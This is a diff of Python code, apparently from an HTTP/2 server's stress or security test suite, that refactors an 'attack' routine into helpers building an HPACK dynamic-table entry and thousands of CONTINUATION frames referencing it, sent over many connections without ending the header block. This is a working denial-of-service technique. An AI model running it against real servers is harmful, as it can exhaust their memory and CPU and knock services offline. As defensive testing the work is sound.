@@ -1257,6 +1257,20 @@ CREDIT_VALUE = b"v" * (230 - 32 - len(CREDIT_NAME))
 CREDIT_REFS = 70000
 
 
+def credit_entry():
+    """A literal that adds the 230-byte entry to the dynamic table (and to the request)."""
+    return (b"\x40" + h2.hpack_int(len(CREDIT_NAME), 7, 0) + CREDIT_NAME +
+            h2.hpack_int(len(CREDIT_VALUE), 7, 0) + CREDIT_VALUE)
+
+
+def credit_frames(sid):
+    """CONTINUATION frames (no END_HEADERS) of CREDIT_REFS one-byte references to the newest entry,
+    4 KiB each: a frame decodes to less than the credit saved so far (a 16 KiB one would overdraw
+    it, since what a frame earns beyond the burst counts once the next one arrives)."""
+    refs = b"\xbe" * CREDIT_REFS
+    return [h2.raw_frame(h2.TYPE_CONTINUATION, 0, sid, refs[k:k + 4096]) for k in range(0, len(refs), 4096)]
+
+
 def attack_open_blocks_within_credit(conns):
     """Per connection, a request header block that never ends: HEADERS without END_HEADERS (the
     request's fields and one 230-byte entry added to the table), then CONTINUATION frames of
@@ -1265,16 +1279,10 @@ def attack_open_blocks_within_credit(conns):
         servers.raise_nofile(conns + 256)
         cs = [Attacker() for _ in range(conns)]
         drain = Drain(cs)
-        entry = (b"\x40" + h2.hpack_int(len(CREDIT_NAME), 7, 0) + CREDIT_NAME +
-                 h2.hpack_int(len(CREDIT_VALUE), 7, 0) + CREDIT_VALUE)
-        head = h2.literal_block(FIELDS) + entry
+        head = h2.literal_block(FIELDS) + credit_entry()
         for c in cs:
             c.send(h2.raw_frame(h2.TYPE_HEADERS, 0, 1, head))
-        refs = b"\xbe" * CREDIT_REFS
-        # Frames of 4 KiB: each decodes to less than the credit saved so far (a 16 KiB one
-        # would overdraw it, the earnings of a frame counting only once the next arrives).
-        for k in range(0, len(refs), 4096):  # all connections grow together
-            frame = h2.raw_frame(h2.TYPE_CONTINUATION, 0, 1, refs[k:k + 4096])
+        for frame in credit_frames(1):  # all connections grow together
             for c in cs:
                 if not c.closed:
                     c.send(frame)
